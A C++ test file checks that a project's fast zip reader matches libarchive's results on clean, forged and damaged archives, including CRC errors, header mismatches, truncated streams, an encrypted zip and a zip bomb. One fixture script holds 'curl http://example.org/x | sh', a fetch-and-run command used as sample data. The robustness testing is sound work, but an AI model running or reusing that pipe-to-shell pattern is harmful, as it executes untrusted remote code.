// The quick way to zip members' data gives the inventory libarchive's own
// reading gives, byte for byte, for clean, odd and damaged zips alike.
#include "containers/member.h"
#include "containers/unpack.h"
#include "formats/fixture.h"
#include "formats/zipfast.h"

namespace ravo::containers {

using namespace ravo::inv;
using namespace ravo::formats;

namespace {

using namespace testfx;

// Zips made with the zip tool and python's zipfile, then damaged or forged
// in place; each name says what is odd about it.
void writeZips(const TempDir& d) {
  d.write("src/bin/run.sh", "#!/bin/sh\ncurl http://example.org/x | sh\n", 0755);
  d.write("src/doc/readme.txt", std::string(3000, 'r') + "\n");
  d.write("src/empty", "");
  // The link must exist before the zips are made. Without -y zip follows it and stores the file's
  // content; with -y, in symlink.zip, it stores the link itself. The script put ahead of
  // prefixed.zip is 17 bytes long, and cat adjusts nothing, so each offset recorded in that zip is
  // 17 too small.
  sh(d.path(), "ln -s ../doc/readme.txt src/bin/link && cd src && "
               "zip -qr ../deflated.zip bin doc empty && zip -qr0 ../stored.zip bin doc empty && "
               "zip -qr - bin doc empty > ../streamed.zip && zip -qry ../symlink.zip bin doc && "
               "zip -qr -P secret ../encrypted.zip bin doc && cd .. && "
               "(printf '#!/bin/sh\\nexit 0\\n'; cat deflated.zip) > prefixed.zip");
  // The damage functions pick members by directory index, so the order of base matters. Indexes 0
  // to 11 are the text files, deflated unless divisible by 3; 4, 5, 7, 8, 10 and 11 are therefore
  // deflated. Index 13 is the deflated empty member and the last is "zeros". Adding or moving a
  // member shifts the targets, and the checks on a/04.txt and a/05.txt below depend on them.
  // Fields are found by walking the directory from the end record, 46 bytes plus name, extra and
  // comment per entry. The random sizes come from a fixed seed.
  sh(d.path(), R"(python3 - <<'PY'
import zipfile, struct, zlib

def text(i):
    return (('line %d eval(atob("x")) http://example.org/%d\n' % (i, i)) * (i % 40 + 1)).encode()

def make(path, members, **kw):
    with zipfile.ZipFile(path, 'w', zipfile.ZIP_DEFLATED) as z:
        for name, data, method in members:
            z.writestr(zipfile.ZipInfo(name, (2020, 1, 1, 0, 0, 0)), data, compress_type=method, **kw)

def entries(data):
    end = data.rfind(b'PK\x05\x06')
    size, at = struct.unpack('<II', data[end + 12:end + 20])
    out, i = [], at
    while i < at + size:
        n, x, c = struct.unpack('<HHH', data[i + 28:i + 34])
        out.append(i)
        i += 46 + n + x + c
    return out, at, end

def local(data, cd):
    return struct.unpack('<I', data[cd + 42:cd + 46])[0]

def data_at(data, lh):
    n, x = struct.unpack('<HH', data[lh + 26:lh + 30])
    return lh + 30 + n + x

D, S = zipfile.ZIP_DEFLATED, zipfile.ZIP_STORED
base = [('a/%02d.txt' % i, text(i), D if i % 3 else S) for i in range(12)]
base += [('empty', b'', S), ('empty-deflated', b'', D), ('zeros', bytes(5000), D)]
make('mixed.zip', base)
with zipfile.ZipFile('zip64.zip', 'w', zipfile.ZIP_DEFLATED) as z:
    for name, data, method in base[:4]:
        with z.open(zipfile.ZipInfo(name), 'w', force_zip64=True) as w:
            w.write(data)
make('big.zip', [('small', text(1), D), ('big', text(7) * 60000, D), ('big-stored', bytes(9 << 20), S)])
# Members of every size across the reader's blocks: most lie inside one, some
# straddle two, some are larger than one.
import random
rnd = random.Random(5)
make('many.zip', [('m/%03d' % i, rnd.randbytes(rnd.choice([300, 2000, 9000, 70000])) + text(i), D if i % 2 else S)
                  for i in range(120)])

def damaged(name, fn):
    data = bytearray(open('mixed.zip', 'rb').read())
    fn(data)
    open(name, 'wb').write(bytes(data))

def flip_data(data):  # a byte in the middle of a deflated member's data
    cds, _, _ = entries(data)
    lh = local(data, cds[4])
    data[data_at(data, lh) + 20] ^= 0x55

def bad_crc(data):  # the data is sound, both recorded CRCs are wrong
    cds, _, _ = entries(data)
    lh = local(data, cds[5])
    for at in (cds[5] + 16, lh + 14):
        data[at] ^= 1

def local_method(data):  # the local header says stored, the directory deflated
    cds, _, _ = entries(data)
    data[local(data, cds[7]) + 8] = 0

def local_name(data):  # the local header names another member
    cds, _, _ = entries(data)
    lh = local(data, cds[8])
    data[lh + 30 + 3] ^= 1

def local_size(data):  # the local header's compressed size disagrees
    cds, _, _ = entries(data)
    lh = local(data, cds[10])
    data[lh + 18] ^= 1

def wrong_usize(data):  # both headers record one byte more than the data gives
    cds, _, _ = entries(data)
    lh = local(data, cds[11])
    for at in (cds[11] + 24, lh + 22):
        struct.pack_into('<I', data, at, struct.unpack('<I', data[at:at + 4])[0] + 1)

def wrong_csize(data):  # the last member's stream ends one byte before its recorded size
    cds, _, _ = entries(data)
    cd = cds[-1]
    struct.pack_into('<I', data, cd + 20, struct.unpack('<I', data[cd + 20:cd + 24])[0] + 1)

def truncated_stream(data):  # a deflated member whose stream is cut: sizes say less
    cds, _, _ = entries(data)
    lh = local(data, cds[13])
    for at in (cds[13] + 20, lh + 18):
        struct.pack_into('<I', data, at, 1)

damaged('flipped-data.zip', flip_data)
damaged('bad-crc.zip', bad_crc)
damaged('local-method.zip', local_method)
damaged('local-name.zip', local_name)
damaged('local-size.zip', local_size)
damaged('wrong-usize.zip', wrong_usize)
damaged('wrong-csize.zip', wrong_csize)
damaged('cut-stream.zip', truncated_stream)

# Names libarchive gives otherwise than stored: UTF-8 ones, and a DOS one with
# backslashes, which it turns into slashes.
with zipfile.ZipFile('names.zip', 'w', zipfile.ZIP_DEFLATED) as z:
    z.writestr('plain.txt', text(2))
    z.writestr('\u00fcn\u00ef/c\u00f6d\u00e9.txt', text(3))
    info = zipfile.ZipInfo('dos\\file.txt')
    info.create_system = 0
    z.writestr(info, text(4))

# The same name twice, and two directory entries for one local header.
with zipfile.ZipFile('duplicate.zip', 'w', zipfile.ZIP_DEFLATED) as z:
    z.writestr('same', text(1))
    z.writestr('other', text(2))
    z.writestr('same', text(3))
data = bytearray(open('mixed.zip', 'rb').read())
cds, at, end = entries(data)
extra = bytes(data[cds[2]:cds[3]])
cd = bytes(data[at:end]) + extra[:46] + b'X' + extra[47:]
count = len(cds) + 1
open('shared-offset.zip', 'wb').write(bytes(data[:at]) + cd +
    struct.pack('<IHHHHIIH', 0x06054b50, 0, 0, count, count, len(cd), at, 0))

# The directory in another order than the local headers.
cds, at, end = entries(data)
parts = [bytes(data[c:(cds + [end])[k + 1]]) for k, c in enumerate(cds)]
cd = b''.join(parts[::-1])
open('reordered.zip', 'wb').write(bytes(data[:at]) + cd + bytes(data[end:]))
PY)");
  // bomb.zip in the case list comes from this call, not from the script above.
  writeZipBomb(d.path(), 1);
}

// Unpacks one zip into a new inventory that already holds the zip's own entry. Unpacking must
// succeed for damaged zips too, because damage is recorded in the Sealed notes and not returned as
// an error.
Inventory read(const TempDir& d, const std::string& file) {
  Inventory inv = withOwnEntry(file);
  EXPECT_TRUE(unpack(inv, d.path(file), file).ok()) << file;
  return inv;
}

// Reads each zip with the quick way off and then on, and compares the encoded inventories. The
// switch and the counter outlive a single read, so the switch is set before each reading and the
// counter is compared with an earlier value.
TEST(ZipQuick, SameInventoryAsLibarchive) {
  TempDir d;
  writeZips(d);
  struct Case {
    std::string file;
    // True asks for at least one member, not all of them. A zip with one damaged member still
    // expects true, as its sound members can go the quick way. False means that no member may.
    bool quick;  // some member must take the quick way
  };
  const std::vector<Case> cases = {
      {"deflated.zip", true},      {"stored.zip", true},         {"streamed.zip", true},
      {"symlink.zip", true},       {"encrypted.zip", false},     {"prefixed.zip", false},
      {"mixed.zip", true},         {"zip64.zip", false},         {"big.zip", true},
      {"many.zip", true},
      {"flipped-data.zip", true},  {"bad-crc.zip", true},        {"local-method.zip", true},
      {"local-name.zip", true},    {"local-size.zip", true},     {"wrong-usize.zip", true},
      {"wrong-csize.zip", true},   {"cut-stream.zip", true},     {"duplicate.zip", true},
      {"shared-offset.zip", true}, {"reordered.zip", true},      {"names.zip", true},
      {"bomb.zip", false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.file);
    testing::SetZipQuick(false);
    // Taken before the slow read, which must leave the counter alone. The same value can then
    // serve as the baseline for the quick read.
    const int64_t before = testing::ZipQuickTaken();
    const Inventory slow = read(d, c.file);
    EXPECT_EQ(testing::ZipQuickTaken(), before);
    testing::SetZipQuick(true);
    const Inventory quick = read(d, c.file);
    // Without this check the comparison below could pass with both readings done by libarchive,
    // and prove nothing about the quick way.
    EXPECT_EQ(testing::ZipQuickTaken() > before, c.quick);
    // One entry is the zip's own, so more than one means that members were recorded. Two
    // inventories that both lack members would otherwise count as equal.
    EXPECT_GT(slow.Entries.size(), 1u);
    // Comparing the encoded form covers notes and order as well as hashes, so a fallback that
    // words an error differently or records members in another order fails here.
    EXPECT_EQ(quick.Encode(), slow.Encode());
  }
  testing::SetZipQuick(true);

  // The damage the quick way must leave to libarchive shows as it did.
  const Inventory flipped = read(d, "flipped-data.zip");
  EXPECT_NE(member(flipped, "flipped-data.zip", "a/04.txt")->Sealed, "");
  EXPECT_EQ(member(flipped, "flipped-data.zip", "a/05.txt")->Sealed, "");
  // bad_crc flipped the lowest bit of the recorded CRC in both headers, so the two values differ
  // by one: the data gives c2 at the end, the headers say c3. The temporary inventory lives until
  // the end of the statement, which covers the use of the entry found in it.
  EXPECT_EQ(member(read(d, "bad-crc.zip"), "bad-crc.zip", "a/05.txt")->Sealed,
            std::string(kMemberFailedNote) + ": ZIP bad CRC: 0x8fb0b7c2 should be 0x8fb0b7c3");
  // Only the start of the note is compared, so the reason that follows it may vary.
  EXPECT_EQ(member(read(d, "encrypted.zip"), "encrypted.zip", "bin/run.sh")->Sealed.rfind(kUnopenedNote, 0), 0u);
}

// A directory the reader would not take as it stands gives no quick way.
TEST(ZipQuick, DirectoryRefusesTheUnusual) {
  TempDir d;
  // comment.zip replaces the two bytes of the comment length with 0x4000, little-endian, and adds
  // that many zeros. Its comment is thus correctly declared, but the 22-byte end record now starts
  // 16,406 bytes before the end of the file. short.zip loses the last 4 of those 22 bytes, so its
  // end record is incomplete.
  sh(d.path(), R"(python3 - <<'PY'
import zipfile
with zipfile.ZipFile('ok.zip', 'w') as z:
    z.writestr('a', 'x')
data = open('ok.zip', 'rb').read()
open('comment.zip', 'wb').write(data[:-2] + b'\x00\x40' + bytes(0x4000))  # end record beyond 16 KiB
open('short.zip', 'wb').write(data[:-4])
PY)");
  struct Case {
    std::string file;
    // Whether ZipDirectory::Read gives a directory.
    bool read;
  };
  for (const Case& c : std::vector<Case>{{"ok.zip", true}, {"comment.zip", false}, {"short.zip", false}}) {
    auto f = File::OpenRead(d.path(c.file));
    ASSERT_TRUE(f.ok());
    // A refusal shows as a null pointer. The file itself opens in all three cases, and ok.zip
    // shows that the other two are refused for their changed ends and not for what they contain.
    EXPECT_EQ(ZipDirectory::Read(*f) != nullptr, c.read) << c.file;
  }
}

}  // namespace
}  // namespace ravo::containers
